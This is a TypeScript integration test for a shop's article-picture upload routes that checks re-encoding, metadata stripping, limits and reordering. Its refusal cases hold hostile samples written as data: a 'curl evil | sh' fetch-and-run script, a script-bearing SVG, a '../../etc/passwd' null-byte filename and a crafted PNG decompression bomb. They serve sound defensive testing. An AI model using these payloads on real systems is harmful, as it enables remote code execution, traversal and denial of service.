/*
 * Exercises the picture routes of one article end to end: upload, conversion, refusal, reordering
 * and removal. Images are made in memory, sent as multipart bodies, and the results are checked in
 * the answers, in the served files and in the database. The tests share a single article and build
 * on each other: the first leaves two pictures on it, the refusals must leave those untouched, and
 * the last reorders and removes them, so their order matters.
 */
import assert from 'node:assert/strict';
import http from 'node:http';
import { after, before, describe, it } from 'node:test';
import { deflateSync } from 'node:zlib';
import sharp from 'sharp';
import { multipart, request, type FormValue } from './support/http.ts';
import { startShop, type TestShop } from './support/shop.ts';
import { api, originOf, staffSession } from './support/staff.ts';

let shop: TestShop;
let owner: string;
let articleId: number;
before(async () => {
  shop = await startShop({}, { signInPerMinute: 1000 });
  owner = await staffSession(shop, 'patronne@tinoka.dz', 'owner');
  const made = await api(shop, 'catalogue/categories', {
    method: 'POST',
    cookie: owner,
    json: { name: 'Photos' },
  });
  const { categories } = JSON.parse(made.text) as { categories: { id: number }[] };
  // The answer lists the categories without marking the new one, so the highest id is taken as the
  // one just made.
  const subCategoryId = Math.max(...categories.map((c) => c.id));
  const article = await api(shop, 'catalogue/articles', {
    method: 'POST',
    cookie: owner,
    json: { subCategoryId, title: 'Plat à tajine', price: '2400', description: '' },
  });
  articleId = (JSON.parse(article.text) as { id: number }).id;
});
after(() => shop.close());

interface Article {
  images: string[];
}

/**
 * Returns the sharp pipeline and not bytes, so each caller picks its own output format.
 */
const solid = (width: number, height: number, background: string) =>
  sharp({ create: { width, height, channels: 3, background } });

/** A photo as a phone takes it: turned by its EXIF orientation, with the place it was taken. */
const phonePhoto = () =>
  solid(300, 200, '#c0563a')
    .jpeg()
    .withMetadata({ orientation: 6 })
    .withExif({
      IFD0: { Make: 'Téléphone', Orientation: '6' },
      IFD3: {
        GPSLatitudeRef: 'N',
        GPSLatitude: '36/1 45/1 0/1',
        GPSLongitudeRef: 'E',
        GPSLongitude: '3/1 3/1 0/1',
      },
    })
    .toBuffer();

/**
 * The checksum PNG asks for, worked out bit by bit. A chunk with a wrong checksum could be refused
 * as damaged before its claimed size is looked at, and the size test would prove nothing.
 */
function crc32(bytes: Buffer): number {
  let crc = 0xffffffff;
  for (const byte of bytes) {
    crc ^= byte;
    for (let k = 0; k < 8; k++) crc = crc & 1 ? 0xedb88320 ^ (crc >>> 1) : crc >>> 1;
  }
  // JavaScript's XOR gives a signed number; the shift by zero makes it unsigned, without which
  // writeUInt32BE would throw for values with the top bit set.
  return (crc ^ 0xffffffff) >>> 0;
}
/**
 * A chunk is length, type, data and checksum. The length counts the data alone while the checksum
 * covers type and data, so IEND with no data has length 0 and still a checksum.
 */
function pngChunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(body));
  return Buffer.concat([length, body, crc]);
}
/** A few kilobytes that claim 50,000 × 50,000 pixels. */
function pngBomb(): Buffer {
  // The image header is 13 bytes: width at 0, height at 4, bit depth at 8. The bytes left at zero
  // mean greyscale without interlacing, so one pixel takes one byte.
  const header = Buffer.alloc(13);
  header.writeUInt32BE(50_000, 0);
  header.writeUInt32BE(50_000, 4);
  header[8] = 8;
  // A row is 50,000 pixel bytes plus one filter byte, hence 50,001. Only 40 rows of zeros are
  // packed, which deflate shrinks to a few kilobytes; the size to refuse is the one the header
  // claims.
  return Buffer.concat([
    Buffer.from([137, 80, 78, 71, 13, 10, 26, 10]),
    pngChunk('IHDR', header),
    pngChunk('IDAT', deflateSync(Buffer.alloc(50_001 * 40))),
    pngChunk('IEND', Buffer.alloc(0)),
  ]);
}

/**
 * Sends every file under the same field name, photos, in the order given. The content type has to
 * come from multipart because it carries the boundary used in the body. The default article id is
 * read at each call, after the before hook has set it.
 */
const upload = (files: { file: string; content: Buffer }[], id = articleId) => {
  const { body, contentType } = multipart(files.map((f): [string, FormValue] => ['photos', f]));
  return api(shop, `catalogue/articles/${id}/pictures`, {
    method: 'POST',
    cookie: owner,
    body,
    headers: { 'content-type': contentType },
  });
};
/**
 * Sorted, so that two readings can be compared whatever order the database returns the rows in.
 */
const storedPictures = async () =>
  (await shop.db.selectFrom('picture').select('name').execute()).map((r) => r.name).sort();
const articleImages = async () =>
  (
    await shop.db
      .selectFrom('article')
      .select('images')
      .where('id', '=', articleId)
      .executeTakeFirstOrThrow()
  ).images;

describe('article pictures', () => {
  it('re-encodes uploads: oriented, without metadata, in two sizes, under the shop’s own names', async () => {
    // The first file name holds a path and a null character. The names checked below have a fixed
    // pattern, so nothing of what the sender called the file may reach them.
    const answer = await upload([
      { file: '../../etc/passwd\u0000.jpg', content: await phonePhoto() },
      { file: 'plat.png', content: await solid(2400, 1200, '#f28c28').png().toBuffer() },
    ]);
    assert.equal(answer.status, 200, answer.text);
    const { images } = JSON.parse(answer.text) as Article;
    assert.equal(images.length, 2);
    for (const path of images) assert.match(path, /^images\/p-[A-Za-z0-9_-]{22}\.webp$/);

    const served = await Promise.all(images.map((p) => request(`${shop.url}${p}`)));
    assert.deepEqual(
      served.map((s) => [s.status, s.headers['content-type']]),
      [
        [200, 'image/webp'],
        [200, 'image/webp'],
      ],
    );
    // The photo is 300 × 200 with orientation 6, a quarter turn, so upright it measures 200 × 300.
    // It is not enlarged to the size limit.
    const [photo, wide] = await Promise.all(served.map((s) => sharp(s.body).metadata()));
    // Turned upright (EXIF orientation 6), nothing of the phone's metadata left.
    assert.deepEqual([photo!.format, photo!.width, photo!.height], ['webp', 200, 300]);
    assert.deepEqual(
      [photo!.exif, photo!.orientation, photo!.icc, photo!.xmp],
      [undefined, undefined, undefined, undefined],
    );
    // Searches the raw bytes as well, in case the maker's name survived somewhere the metadata
    // reader does not look.
    assert.equal(served[0]!.body.includes(Buffer.from('Téléphone')), false);
    // The details page's size; the card's copy beside it.
    assert.deepEqual([wide!.width, wide!.height], [1600, 800]);
    // The card's copy has the same name with -carte before the extension. Both sizes keep the 2:1
    // shape of the 2400 × 1200 original: 1600 × 800 and 480 × 240.
    const card = await request(`${shop.url}${images[1]!.replace('.webp', '-carte.webp')}`);
    assert.deepEqual(
      await sharp(card.body)
        .metadata()
        .then((m) => [m.format, m.width, m.height]),
      ['webp', 480, 240],
    );
    // The app sees them, in their order.
    const deadline = Date.now() + 2500;
    // The public product list may lag behind the upload, so it is asked again every 100 ms until
    // the deadline. The app gets the paths as one text joined by question marks, and comparing the
    // whole text checks their order too.
    for (;;) {
      const products = JSON.parse((await request(`${shop.url}getproducts.php`)).text) as {
        pro_id: string;
        pro_image: string;
      }[];
      if (products.find((p) => p.pro_id === String(articleId))?.pro_image === images.join('?'))
        break;
      assert.ok(Date.now() < deadline, 'the app never saw the pictures');
      await new Promise((resolve) => setTimeout(resolve, 100));
    }
  });

  it('refuses hostile uploads in French, stays up, and keeps nothing of them', async () => {
    // The state before the refusals, to be compared once all of them have been tried.
    const pictures = await storedPictures();
    const images = await articleImages();
    const good = await solid(50, 50, '#e0a526').webp().toBuffer();
    const jpeg = await phonePhoto();
    // Each case has a label, the content, the status and the message. The messages say Photo 2
    // because the bad file is sent second and the count starts at one. The cut JPEG may fail on
    // reading or on decoding, so either message will do.
    const cases: [string, Buffer, number, RegExp][] = [
      [
        'a script renamed .jpg',
        Buffer.from('#!/bin/sh\ncurl evil | sh\n'),
        415,
        /Photo 2 : ce fichier n’est pas une image lisible/,
      ],
      [
        'an SVG with a script',
        Buffer.from(
          '<svg xmlns="http://www.w3.org/2000/svg" width="9" height="9"><script>alert(1)</script></svg>',
        ),
        415,
        /Photo 2 : format SVG refusé/,
      ],
      [
        'a PNG bomb of 50,000 × 50,000',
        pngBomb(),
        415,
        /Photo 2 : image trop grande \(50000 × 50000 pixels\)/,
      ],
      [
        'a truncated JPEG',
        jpeg.subarray(0, Math.floor(jpeg.length / 2)),
        415,
        /Photo 2 : (image abîmée ou incomplète|ce fichier n’est pas une image lisible)/,
      ],
      ['a GIF', await solid(9, 9, 'red').gif().toBuffer(), 415, /Photo 2 : format GIF refusé/],
      [
        'an animated WebP',
        await sharp(
          [await solid(9, 9, 'red').png().toBuffer(), await solid(9, 9, 'blue').png().toBuffer()],
          { join: { animated: true } },
        )
          .webp()
          .toBuffer(),
        415,
        /Photo 2 : les images animées ou à plusieurs pages sont refusées/,
      ],
      ['an empty file', Buffer.alloc(0), 415, /Photo 2 : ce fichier n’est pas une image lisible/],
    ];
    for (const [what, content, status, message] of cases) {
      // A good picture first: it must not stay behind when the second is refused.
      const answer = await upload([
        { file: 'bonne.webp', content: good },
        { file: 'photo.jpg', content },
      ]);
      assert.equal(answer.status, status, `${what}: ${answer.text}`);
      assert.match((JSON.parse(answer.text) as { message: string }).message, message, what);
    }
    // Thirteen valid pictures, one over the limit, so that the count alone can be the reason. Too
    // many answers 413, where an unacceptable format answers 415.
    const tooMany = await upload(
      Array.from({ length: 13 }, () => ({ file: 'a.webp', content: good })),
    );
    assert.equal(tooMany.status, 413);
    assert.match(tooMany.text, /Trop de photos à la fois : au plus 12/);
    // Equal names mean that no accepted first picture of a refused upload was left in storage, and
    // the article still lists what it did before.
    assert.deepEqual(await storedPictures(), pictures);
    assert.equal(await articleImages(), images);
    assert.equal((await request(`${shop.url}getcategories.php`)).status, 200);
  });

  it('refuses a 200 MB body early, without reading it all', async () => {
    const boundary = 'Lourd0123';
    // Uses http.request directly because the request must announce 200 MB and never finish. If the
    // server waited for the whole body, no response would come and the promise would stay pending.
    const answer = await new Promise<{ status: number; text: string; sent: number }>(
      (resolve, reject) => {
        let sent = 0;
        const req = http.request(`${shop.url}admin/api/catalogue/articles/${articleId}/pictures`, {
          method: 'POST',
          headers: {
            origin: originOf(shop),
            cookie: owner,
            'content-type': `multipart/form-data; boundary=${boundary}`,
            'content-length': String(200 * 1024 * 1024),
          },
        });
        req.on('response', (res) => {
          let text = '';
          res.on('data', (c: Buffer) => (text += c.toString('utf8')));
          res.on('end', () => {
            // Resolves before cutting the connection: an error raised by the cut then reaches a
            // promise that is already settled and changes nothing.
            resolve({ status: res.statusCode ?? 0, text, sent });
            req.destroy();
          });
        });
        req.on('error', reject);
        req.write(
          `--${boundary}\r\ncontent-disposition: form-data; name="photos"; filename="grand.jpg"\r\n\r\n`,
        );
        // One megabyte, then nothing: the refusal must come without the rest.
        sent = 1024 * 1024;
        // The request is deliberately not ended, so the server still expects about 199 MB when it
        // has to answer.
        req.write(Buffer.alloc(sent, 0xff));
      },
    );
    assert.equal(answer.status, 413, `${answer.text} after ${answer.sent}`);
    assert.match(answer.text, /Envoi trop lourd : au plus 100 Mo de photos à la fois/);
    assert.equal((await request(`${shop.url}getcategories.php`)).status, 200);
  });

  it('stops reading a file past its limit when the body gives no length', async () => {
    // 30 MB is over the 25 MB allowed for one file but under the 100 MB for the whole upload, so
    // it is the limit per file that must refuse it.
    const big = Buffer.alloc(30 * 1024 * 1024, 0xff);
    const { body, contentType } = multipart([['photos', { file: 'grand.jpg', content: big }]]);
    // Chunked sending carries no content-length, so the size cannot be refused from the headers
    // and has to be counted while reading.
    const answer = await new Promise<{ status: number; text: string }>((resolve, reject) => {
      const req = http.request(`${shop.url}admin/api/catalogue/articles/${articleId}/pictures`, {
        method: 'POST',
        headers: {
          origin: originOf(shop),
          cookie: owner,
          'content-type': contentType,
          'transfer-encoding': 'chunked',
        },
      });
      req.on('response', (res) => {
        let text = '';
        res.on('data', (c: Buffer) => (text += c.toString('utf8')));
        res.on('end', () => resolve({ status: res.statusCode ?? 0, text }));
      });
      req.on('error', reject);
      req.end(body);
    });
    assert.equal(answer.status, 413, answer.text);
    assert.match(answer.text, /Photo trop lourde : au plus 25 Mo par fichier/);
  });

  it('reorders and removes pictures; a removed one is no longer stored', async () => {
    // Relies on the two pictures the first test uploaded; run alone, this test would stop at the
    // count below.
    const images = (await articleImages()).split('?');
    assert.equal(images.length, 2);
    const reversed = [...images].reverse();
    const answer = await api(shop, `catalogue/articles/${articleId}/pictures`, {
      method: 'PUT',
      cookie: owner,
      json: { images: reversed },
    });
    assert.equal(answer.status, 200, answer.text);
    assert.deepEqual((JSON.parse(answer.text) as Article).images, reversed);

    // The list sent may only contain pictures the article already has, each at most once: one list
    // adds an unknown path, the other names the same picture twice. Both answer 409.
    for (const wanted of [
      [...reversed, 'images/autre.webp'],
      [reversed[0], reversed[0]],
    ]) {
      const refused = await api(shop, `catalogue/articles/${articleId}/pictures`, {
        method: 'PUT',
        cookie: owner,
        json: { images: wanted },
      });
      assert.equal(refused.status, 409, refused.text);
    }
    // Leaving a picture out of the list is how it is removed; there is no separate request for it.
    const kept = await api(shop, `catalogue/articles/${articleId}/pictures`, {
      method: 'PUT',
      cookie: owner,
      json: { images: [reversed[1]] },
    });
    assert.deepEqual((JSON.parse(kept.text) as Article).images, [reversed[1]]);
    // The table holds bare names, so the images/ prefix is cut off before looking. Both sizes of
    // the removed picture must be gone, while the one kept must still be there.
    const gone = reversed[0]!.slice('images/'.length);
    const names = await storedPictures();
    assert.equal(names.includes(gone), false);
    assert.equal(names.includes(gone.replace('.webp', '-carte.webp')), false);
    assert.equal(names.includes(reversed[1]!.slice('images/'.length)), true);
  });
});
